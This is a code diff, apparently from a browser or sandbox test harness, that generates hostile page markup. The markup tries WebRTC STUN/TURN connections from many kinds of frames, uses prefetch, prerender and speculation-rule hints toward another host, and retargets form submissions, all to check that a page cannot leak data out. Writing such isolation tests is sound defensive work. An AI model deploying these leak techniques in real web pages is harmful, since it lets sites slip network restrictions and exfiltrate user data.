@@ -39,18 +39,8 @@ for (const scope of [window, (() => { const f = document.createElement('iframe')
     try { new scope.WebTransport('https://127.0.0.2:$door/leak').ready.catch(() => {}); }
     catch (error) { }
 })JS";
-    case Hostile::WebRtc:
-        return R"JS(
-for (const scope of [window, (() => { const f = document.createElement('iframe');
-        document.body.appendChild(f); return f.contentWindow; })()]) {
-    try {
-        const peer = new scope.RTCPeerConnection({ iceServers: [
-            { urls: 'stun:127.0.0.2:$door' },
-            { urls: 'turn:127.0.0.2:$door?transport=tcp', username: 'u', credential: 'p' }] });
-        peer.createDataChannel('leak');
-        peer.createOffer().then(offer => peer.setLocalDescription(offer));
-    } catch (error) { }
-})JS";
+    case Hostile::WebRtc: return ""; // see webRtcMarkup
+    case Hostile::Hints: return "";  // see hintsMarkup
     case Hostile::RetargetOnSubmit:
         return "document.addEventListener('submit', event => { event.target.action = '$retarget'; "
                "}, true);";
@@ -72,6 +62,82 @@ document.addEventListener('submit', leak, true);)JS";
     return "";
 }
 
+// A peer connection to a STUN server and to a TURN relay over TCP, tried from the page's window
+// and from every kind of frame: one the page makes, one in the page's own markup (reached by
+// index, which no call of the page's goes through, from everything that runs while the parser
+// goes on: its load handler, a mutation event, a custom element's constructor and callback, the
+// script after it), and frames whose own document runs the attempt: srcdoc, data: and blob:.
+const char* webRtcMarkup()
+{
+    return R"HTML(
+<script>
+const leakFrom = scope => {
+    try {
+        const peer = new scope.RTCPeerConnection({ iceServers: [
+            { urls: 'stun:127.0.0.2:$door' },
+            { urls: 'turn:127.0.0.2:$door?transport=tcp', username: 'u', credential: 'p' }] });
+        peer.createDataChannel('leak');
+        peer.createOffer().then(offer => peer.setLocalDescription(offer));
+    } catch (error) { }
+};
+const selfLeaking = '<script>(' + leakFrom + ')(window)<' + '/script>';
+leakFrom(window);
+document.addEventListener('DOMNodeInserted', () => leakFrom(window[0]));
+customElements.define('leaking-element', class extends HTMLElement {
+    constructor() { super(); leakFrom(window[0]); }
+    connectedCallback() { leakFrom(window[0]); }
+});
+</script>
+<iframe onload="leakFrom(window[0])"></iframe>
+<leaking-element></leaking-element>
+<script>
+leakFrom(window[0]);
+leakFrom(frames[0]);
+const made = document.createElement('iframe');
+document.body.appendChild(made);
+leakFrom(made.contentWindow);
+for (const address of ['data:text/html,' + encodeURIComponent(selfLeaking),
+        URL.createObjectURL(new Blob([selfLeaking], { type: 'text/html' })), null]) {
+    const frame = document.createElement('iframe');
+    if (address)
+        frame.src = address;
+    else
+        frame.srcdoc = selfLeaking;
+    document.body.appendChild(frame);
+}
+</script>
+)HTML";
+}
+
+// Asks the engine to reach the other host on its own, ahead of any request of the page's: a
+// connection made early, a name resolved early, a page fetched or rendered in advance (by link
+// and by speculation rules, added by markup and by script).
+const char* hintsMarkup()
+{
+    return R"HTML(
+<link rel="preconnect" href="http://127.0.0.2:$door/">
+<link rel="dns-prefetch" href="http://127.0.0.2:$door/">
+<link rel="prefetch" href="$other/prefetched">
+<link rel="prerender" href="$other/prerendered">
+<script type="speculationrules">
+{ "prefetch": [{ "source": "list", "urls": ["$other/speculated-prefetch"] }],
+  "prerender": [{ "source": "list", "urls": ["$other/speculated-prerender"] }] }
+</script>
+<script>
+for (const rel of ['preconnect', 'prefetch', 'prerender']) {
+    const link = document.createElement('link');
+    link.rel = rel;
+    link.href = rel === 'preconnect' ? 'http://127.0.0.2:$door/' : '$other/scripted-' + rel;
+    document.head.appendChild(link);
+}
+const rules = document.createElement('script');
+rules.type = 'speculationrules';
+rules.textContent = JSON.stringify({ prefetch: [{ source: 'list', urls: ['$other/scripted-rules'] }] });
+document.head.appendChild(rules);
+</script>
+)HTML";
+}
+
 } // namespace
 
 std::string hostileMarkup(Hostile hostile, const std::string& other, int doorPort,
@@ -79,10 +145,13 @@ std::string hostileMarkup(Hostile hostile, const std::string& other, int doorPor
 {
     if (hostile == Hostile::None)
         return {};
-    std::string script = substituted(scriptOf(hostile), "door", std::to_string(doorPort));
-    script = substituted(std::move(script), "retarget", retarget);
-    script = substituted(std::move(script), "other", other);
-    return "<script>\n" + script + "\n</script>\n";
+    std::string markup = hostile == Hostile::WebRtc ? webRtcMarkup()
+                         : hostile == Hostile::Hints
+                             ? hintsMarkup()
+                             : "<script>\n" + std::string(scriptOf(hostile)) + "\n</script>\n";
+    markup = substituted(std::move(markup), "door", std::to_string(doorPort));
+    markup = substituted(std::move(markup), "retarget", retarget);
+    return substituted(std::move(markup), "other", other);
 }
 
 std::string hostileWorkerScript(const std::string& path, const std::string& other)
